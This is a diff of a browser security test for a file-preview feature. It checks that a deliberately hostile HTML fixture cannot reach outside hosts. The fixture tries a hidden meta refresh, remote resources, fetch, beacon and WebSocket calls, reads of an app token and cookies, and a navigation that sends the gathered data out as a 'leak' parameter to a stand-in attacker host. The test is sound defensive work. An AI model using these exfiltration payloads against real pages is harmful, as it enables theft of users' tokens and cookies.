@@ -1,37 +1,44 @@
 /**
  * Previews in the phone viewport, over the fixtures of test/fixtures/preview: each kind of file
- * draws as it should, and a hostile HTML page reaches nothing. Every host name resolves to a local
- * server that counts what arrives, so a request that left the frame would be seen there.
+ * draws as it should, and a hostile HTML page reaches nothing. The browser has a regular
+ * (persistent) profile whose every name lookup goes to the test's own resolver and is answered
+ * with an address of the test's, where listeners see each connection, datagram and TURN user name
+ * (./support/net-watch), so what left the frame, a hint or a request, would be seen there.
  */
 import { readFileSync } from 'node:fs';
-import { createServer, type Server } from 'node:http';
-import type { AddressInfo } from 'node:net';
-import { afterAll, beforeAll, describe, expect, test } from 'vitest';
-import type { Browser, Page, Request } from 'playwright-core';
+import { afterAll, afterEach, beforeAll, describe, expect, test } from 'vitest';
+import type { BrowserContext, Page, Request } from 'playwright-core';
 import { makeZip } from '../unit/preview/zip-maker';
-import { launchBrowser, pageUrl, phoneContext, watchErrors } from './support/browser';
+import { pageUrl, watchErrors } from './support/browser';
+import { NetWatch, type Listeners } from './support/net-watch';
 
 const FIX = new URL('../fixtures/preview/', import.meta.url);
 const b64 = (rel: string) => readFileSync(new URL(rel, FIX)).toString('base64');
 
-let browser: Browser;
-let outside: Server;
-const arrived: string[] = [];
+let watch: NetWatch;
+let ctx: BrowserContext;
+/** Where every outside address of the pages goes. */
+let outside: Listeners;
+const pages: Page[] = [];
 
 beforeAll(async () => {
-  outside = createServer((req, res) => {
-    arrived.push(`${req.headers.host}${req.url}`);
-    res.end('leaked');
-  });
-  await new Promise<void>((r) => outside.listen(0, '127.0.0.1', r));
-  const port = (outside.address() as AddressInfo).port;
-  // Every name but the test pages' own address goes to the counting server.
-  browser = await launchBrowser([`--host-resolver-rules=MAP * 127.0.0.1:${port}, EXCLUDE 127.0.0.1`]);
+  watch = await NetWatch.start();
+  outside = await watch.listeners('outside');
+  ctx = await watch.launchPhone();
+});
+afterEach(async () => {
+  for (const p of pages.splice(0)) await p.close();
 });
 afterAll(async () => {
-  await browser?.close();
-  await new Promise((r) => outside?.close(r));
+  await watch?.close();
 });
+
+/** A page of the file's one context, closed after the test. */
+async function newPage(): Promise<Page> {
+  const page = await ctx.newPage();
+  pages.push(page);
+  return page;
+}
 
 interface Opened {
   page: Page;
@@ -40,10 +47,9 @@ interface Opened {
 }
 
 async function open(files: Record<string, string>, path: string, texts: Record<string, string> = {}): Promise<Opened> {
-  const ctx = await phoneContext(browser);
-  const page = await ctx.newPage();
+  const page = await newPage();
   const requests: Request[] = [];
-  ctx.on('request', (r) => requests.push(r));
+  page.on('request', (r) => requests.push(r));
   const errors = watchErrors(page);
   await page.goto(pageUrl('preview.html?still=1'));
   await page.getByTestId('preview-ready').waitFor();
@@ -128,8 +134,7 @@ describe('previews of real files', () => {
     const paras = Array.from({ length: 3000 }, (_, i) => `<w:p><w:r><w:t>Paragraph ${i} of a long report, with enough words to weigh something.</w:t></w:r></w:p>`).join('');
     const docx = makeZip([{ name: 'word/document.xml', data: `<w:document ${W}><w:body>${paras}</w:body></w:document>`, method: 0 }]);
     expect(docx.length).toBeGreaterThan(262_144);
-    const ctx = await phoneContext(browser);
-    const page = await ctx.newPage();
+    const page = await newPage();
     const workers: string[] = [];
     page.on('worker', (w) => workers.push(w.url()));
     await page.goto(pageUrl('preview.html?still=1'));
@@ -167,7 +172,7 @@ describe('previews of real files', () => {
   });
 
   test('a Mermaid file draws in the hidden page (a node link drawn, never followed) and switches to its source', async () => {
-    const { page, errors } = await open({}, '/w/flow.mmd', { '/w/flow.mmd': 'graph TD\nA-->B\nclick A href "https://evil.test/node" "a link"' });
+    const { page, errors } = await open({}, '/w/flow.mmd', { '/w/flow.mmd': `graph TD\nA-->B\nclick A href "${outside.url('node', 'evil')}" "a link"` });
     await page.locator('[data-testid=mermaid-image][data-state=shown]').waitFor();
     // The library drew a real picture: a flowchart of two boxes is wider than a line of text.
     const box = await page.getByTestId('mermaid-image').boundingBox();
@@ -176,7 +181,7 @@ describe('previews of real files', () => {
     await page.getByTestId('mermaid-toggle').click();
     await page.getByText('A-->B').waitFor();
     expect(errors).toEqual([]);
-    expect(arrived.filter((a) => a.includes('/node'))).toEqual([]);
+    expect(outside.arrived).toEqual([]);
   });
 
   test('Mermaid text the library rejects says so and shows its source', async () => {
@@ -188,19 +193,20 @@ describe('previews of real files', () => {
 
 // A page that tries every way out it knows: sub-resources, a refresh hidden behind a character
 // reference, a form, frames, links, and (with scripts on) fetches, sockets, beacons, storage, the
-// app's globals and its cookies. What its scripts could reach is posted to the test page.
-const HOSTILE = `<!doctype html><html><head>
-<meta http-equiv="&#114;efresh" content="0;url=https://evil.test/refresh">
-<link rel="stylesheet" href="https://evil.test/style.css"><link rel="prefetch" href="https://evil.test/prefetch">
+// app's globals and its cookies, a frame and a navigation made by its script. What its scripts
+// could reach is posted to the test page.
+const hostile = (evil: string, away: string) => `<!doctype html><html><head>
+<meta http-equiv="&#114;efresh" content="0;url=${evil}/refresh">
+<link rel="stylesheet" href="${evil}/style.css"><link rel="prefetch" href="${evil}/prefetch">
 <link rel="stylesheet" href="local.css">
-<style>@import url(https://evil.test/import.css); body{background:url(https://evil.test/bg.png)}</style>
+<style>@import url(${evil}/import.css); body{background:url(${evil}/bg.png)}</style>
 </head><body>
 <h1 id="title">Agent report</h1>
-<img src="https://evil.test/pixel.png"><img src="chart.png" id="chart"><img srcset="https://evil.test/srcset.png 2x">
-<video poster="https://evil.test/poster.png"></video>
-<iframe src="https://evil.test/frame"></iframe><object data="https://evil.test/object"></object>
-<form action="https://evil.test/form" method="post"><button id="submit">send</button></form>
-<a id="out" href="https://evil.test/path?q=1">an outside link</a>
+<img src="${evil}/pixel.png"><img src="chart.png" id="chart"><img srcset="${evil}/srcset.png 2x">
+<video poster="${evil}/poster.png"></video>
+<iframe src="${evil}/frame"></iframe><object data="${evil}/object"></object>
+<form action="${evil}/form" method="post"><button id="submit">send</button></form>
+<a id="out" href="${evil}/path?q=1">an outside link</a>
 <a id="rel" href="next.html">a relative link</a>
 <a id="jump" href="#title">a jump</a>
 <button id="nav">navigate</button>
@@ -214,24 +220,26 @@ tryIt('topStorage', function () { return top.localStorage.getItem('vyr_token'); 
 tryIt('cookie', function () { return document.cookie; });
 tryIt('topCookie', function () { return top.document.cookie; });
 tryIt('indexedDB', function () { return indexedDB.open('x') && 'opened'; });
-tryIt('fetch', function () { fetch('https://evil.test/fetch').catch(function () {}); return 'sent'; });
-tryIt('xhr', function () { var x = new XMLHttpRequest(); x.open('GET', 'https://evil.test/xhr'); x.send(); return 'sent'; });
-tryIt('beacon', function () { return navigator.sendBeacon('https://evil.test/beacon', 'x'); });
-tryIt('socket', function () { new WebSocket('wss://evil.test/ws'); return 'made'; });
+tryIt('fetch', function () { fetch('${evil}/fetch').catch(function () {}); return 'sent'; });
+tryIt('xhr', function () { var x = new XMLHttpRequest(); x.open('GET', '${evil}/xhr'); x.send(); return 'sent'; });
+tryIt('beacon', function () { return navigator.sendBeacon('${evil}/beacon', 'x'); });
+tryIt('socket', function () { new WebSocket('${evil.replace(/^http/, 'ws')}/ws'); return 'made'; });
 tryIt('rtc', function () { return new RTCPeerConnection() && 'made'; });
-tryIt('open', function () { return window.open('https://evil.test/popup'); });
-tryIt('image', function () { new Image().src = 'https://evil.test/js-image.png'; return 'set'; });
-tryIt('frame', function () { var f = document.createElement('iframe'); f.src = 'https://evil.test/js-frame'; document.body.appendChild(f); return document.querySelectorAll('iframe').length; });
+tryIt('open', function () { return window.open('${evil}/popup'); });
+tryIt('image', function () { new Image().src = '${evil}/js-image.png'; return 'set'; });
 tryIt('worker', function () { return new Worker('data:text/javascript,1') && 'made'; });
 top.postMessage({ probe: found }, '*');
-document.getElementById('nav').addEventListener('click', function () { location.href = 'https://evil.test/navigate?leak=' + encodeURIComponent(JSON.stringify(found)); });
+document.getElementById('nav').addEventListener('click', function () {
+  location.href = '${away}?leak=' + encodeURIComponent(JSON.stringify(found));
+  var f = document.createElement('iframe'); f.src = '${evil}/js-frame'; document.body.appendChild(f);
+});
 </script>
 </body></html>`;
 
 describe('the HTML preview is locked down', () => {
   test.each([false, true])('scripts %s: nothing leaves, storage and the token stay out of reach', async (scripts) => {
-    arrived.length = 0;
-    const { page, requests } = await open({ '/w/site/chart.png': b64('image/chart.png') }, '/w/site/report.html', { '/w/site/report.html': HOSTILE, '/w/site/local.css': 'h1{color:rgb(200,0,0)}' });
+    const evil = outside.url('', `evil${scripts ? 1 : 0}`).slice(0, -1);
+    const { page, requests } = await open({ '/w/site/chart.png': b64('image/chart.png') }, '/w/site/report.html', { '/w/site/report.html': hostile(evil, outside.url('navigate', 'away')), '/w/site/local.css': 'h1{color:rgb(200,0,0)}' });
     const pageOrigin = new URL(pageUrl('preview.html')).origin;
     await page.getByTestId('html-frame').waitFor();
     if (scripts) {
@@ -250,7 +258,7 @@ describe('the HTML preview is locked down', () => {
     await frame.locator('#submit').click().catch(() => undefined);
     await frame.locator('#out').click();
     await page.getByTestId('html-link-dialog').waitFor();
-    expect(await page.getByTestId('html-link-address').innerText()).toBe('https://evil.test/path?q=1');
+    expect(await page.getByTestId('html-link-address').innerText()).toBe(`${evil}/path?q=1`);
     await page.getByTestId('html-link-cancel').click();
     await frame.locator('#rel').click();
     await frame.locator('#jump').click();
@@ -267,12 +275,20 @@ describe('the HTML preview is locked down', () => {
       expect(p.open).toBe('null');
     }
     expect(await preview<string[]>(page, 'openedUrls')).toEqual([]);
-    // Last, the page sends itself to an outside address: the outer frame refuses to go there.
+    // Nothing has reached anywhere: no hint of its markup, no request, not the link that was tapped.
+    expect(outside.arrived).toEqual([]);
+    // Last, the page sends itself to an outside address and makes a frame: the outer frame refuses
+    // to go there, and removes the page for its frame; only the name the navigation names is looked
+    // up and connected to as it starts.
     if (scripts) {
       await frame.locator('#nav').click();
+      await page.getByTestId('html-problem').waitFor();
+      expect(await page.getByTestId('html-problem').innerText()).toBe("This page's script tried to open a frame, so the page was closed. Turn scripts off to see it again.");
       await page.waitForTimeout(800);
+      expect(watch.namesUnder(outside.host)).toEqual([`away.${outside.host}`]);
+      expect(outside.arrived.filter((a) => !a.startsWith('dns ') && a !== 'tcp connection')).toEqual([]);
     }
-    expect(arrived).toEqual([]);
+    expect(watch.strays()).toEqual([]);
     const left = requests.filter((r) => !r.url().startsWith(pageOrigin) && !r.url().startsWith('data:') && !r.url().startsWith('blob:'));
     for (const r of left) expect(r.failure()?.errorText ?? 'no failure', r.url()).toMatch(/BLOCKED|ABORTED|refused|not allowed|csp/i);
     await page.screenshot({ path: `/tmp/preview-html-${scripts ? 'on' : 'off'}.png` });
